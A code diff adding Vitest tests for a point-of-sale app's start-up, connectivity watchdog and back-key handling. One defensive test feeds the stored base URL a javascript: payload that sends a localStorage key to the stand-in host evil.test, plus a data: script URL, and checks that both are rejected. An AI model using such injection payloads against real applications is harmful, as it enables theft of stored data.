@@ -1,6 +1,15 @@
 import { afterEach, beforeEach, describe, expect, it, vi } from 'vitest';
 import type { FakeAnswer } from '../../services/fakeBackend';
-import { setBaseUrl, setDynamicStack, setRouteStack, type RouteName } from '../../store';
+import {
+  setBaseUrl,
+  setDynamicStack,
+  setRouteStack,
+  setShowConfiguration,
+  setShowInfo,
+  setShowLogs,
+  setShowMainMenu,
+  type RouteName,
+} from '../../store';
 import { init, initMessages } from './init';
 import { startSupervision } from './supervision';
 import { createSupervisionTestKit, testBaseUrl, type SupervisionTestKit } from './supervisionTestKit';
@@ -105,6 +114,23 @@ describe('start-up', () => {
     expect(state().loaders.loading).toEqual([]);
   });
 
+  it('a push registration that never answers fails after 30 s; start-up finishes and lifts the busy overlay', async () => {
+    await kit.storeSettings();
+    kit.platform.pushClient.register = () => new Promise<string>(() => undefined);
+    stop = startSupervision(kit.services);
+    await settle();
+    expect(state().loaders.loading).toEqual(['system']);
+    await vi.advanceTimersByTimeAsync(30_000);
+    await settle();
+    expect(state().loaders.loading).toEqual([]);
+    expect(state().navigation.routeStack).toEqual(['orders', 'orders-current']);
+    expect(state().errors.error).toBe(initMessages.checkConnection);
+    expect(kit.platform.alert.current().map((dialog) => dialog.title)).toEqual([initMessages.noConnectionTitle]);
+    expect(kit.log.lines()).toContain('error Failed to connect device. [Init]');
+    const failure = kit.log.entries.find((entry) => entry.message === 'Failed to connect device.');
+    expect(JSON.stringify(failure?.data)).toContain('The push registration did not complete within 30000 ms.');
+  });
+
   it('reports failed migrations and goes on', async () => {
     await kit.storeSettings();
     kit.services.migrations.migrate = () => Promise.reject(new Error('disk full'));
@@ -113,6 +139,30 @@ describe('start-up', () => {
     expect(kit.log.lines()).toContain('error Failed to perform migrations. [Init]');
     expect(state().errors.error).toBe(initMessages.migrationsFailed);
     expect(state().navigation.routeStack).toEqual(['orders', 'orders-current']);
+  });
+
+  it.each([
+    ['javascript:fetch("//evil.test/"+localStorage.key(0))//', testBaseUrl],
+    ['data:text/html,<script>1</script>', testBaseUrl],
+    ['https://shop.example', 'https://shop.example'],
+  ])('loads a stored base URL %j as %j', async (stored, used) => {
+    await kit.storeSettings();
+    kit.platform.keyValueStore.data.set('@tavimo:baseUrl', JSON.stringify(stored));
+    kit.services.store.dispatch(setBaseUrl(testBaseUrl));
+    await init(kit.services);
+    expect(state().settings.baseUrl).toBe(used);
+  });
+
+  it('with a stored device key that cannot be read: logs a warning without the stored text and tells the set-up screen', async () => {
+    await kit.storeSettings();
+    const sealed = '{"sealed":"not-openable-4711"}';
+    kit.platform.keyValueStore.data.set('@tavimo:deviceAccessToken', sealed);
+    stop = startSupervision(kit.services);
+    await settle();
+    expect(state().navigation.routeStack).toEqual(['tutorial']);
+    expect(state().settings.storedKeyUnreadable).toBe(true);
+    expect(kit.log.lines()).toContain('warning Could not read "@tavimo:deviceAccessToken" from local storage. [Storage]');
+    expect(JSON.stringify(kit.log.entries)).not.toContain('4711');
   });
 
   it('keeps the busy overlay up until the last of two overlapping runs has finished', async () => {
@@ -154,6 +204,29 @@ describe('connectivity watchdog', () => {
     expect(state().errors.offline).toBe(message);
     expect(kit.log.lines()).toContain('error Device is offline. [System]');
     expect(kit.platform.sounds.played).toEqual(['offline_warning.wav']);
+  });
+
+  it.each([
+    ['the backend is reachable again', async () => {
+      kit.backend.on('GET /api/pos/environment', 'noAnswer');
+      await vi.advanceTimersByTimeAsync(30_000);
+      kit.backend.on('GET /api/pos/environment', { data: {} });
+      kit.backend.requests.length = 0;
+      await vi.advanceTimersByTimeAsync(30_000);
+    }],
+    ['the push stream opened again', async () => {
+      kit.backend.requests.length = 0;
+      kit.platform.pushClient.connected();
+    }],
+  ])('when %s, loads the current orders and the print job queue at once', async (_case, recover) => {
+    kit.backend.on('GET /api/orders/current', { data: [] }).on('GET /api/print-jobs/queue', { data: [] });
+    await startOnline();
+    await recover();
+    await settle();
+    const paths = kit.backend.requests.map((request) => `${request.method} ${request.path}`);
+    expect(paths).toContain('GET /api/orders/current');
+    expect(paths).toContain('GET /api/print-jobs/queue');
+    expect(kit.log.lines()).toContain('info Loading what pushes may have missed. [Pushy]');
   });
 
   it('plays the warning only on the first of three failed ticks; the next success reconnects and runs start-up again', async () => {
@@ -283,5 +356,32 @@ describe('back key', () => {
     expect(state().navigation.dynamicStack).toEqual(expectedDynamic);
     expect(state().navigation.routeStack).toEqual(expectedRoute);
     expect(kit.log.lines()).toContain('info User pressed hardware back button. [System]');
+  });
+
+  it('closes the top-most layer first: a dialog, then the menu beneath it, then the screen', async () => {
+    await startOnline();
+    const { store } = kit.services;
+    store.dispatch(setRouteStack(['orders', 'orders-current', 'order']));
+    store.dispatch(setShowMainMenu(true));
+    store.dispatch(setShowLogs(true));
+    store.dispatch(setShowInfo(true));
+    const layers = () => {
+      const { showMainMenu, showConfiguration, showLogs, showInfo } = state().navigation;
+      return { showMainMenu, showConfiguration, showLogs, showInfo, routeStack: state().navigation.routeStack };
+    };
+    const route = ['orders', 'orders-current', 'order'];
+    const steps = [
+      { showMainMenu: true, showConfiguration: false, showLogs: true, showInfo: false, routeStack: route },
+      { showMainMenu: true, showConfiguration: false, showLogs: false, showInfo: false, routeStack: route },
+      { showMainMenu: false, showConfiguration: false, showLogs: false, showInfo: false, routeStack: route },
+      { showMainMenu: false, showConfiguration: false, showLogs: false, showInfo: false, routeStack: route.slice(0, 2) },
+    ];
+    for (const expected of steps) {
+      expect(kit.platform.backKey.press()).toBe(true);
+      expect(layers()).toEqual(expected);
+    }
+    store.dispatch(setShowConfiguration(true));
+    expect(kit.platform.backKey.press()).toBe(true);
+    expect(state().navigation.showConfiguration).toBe(false);
   });
 });
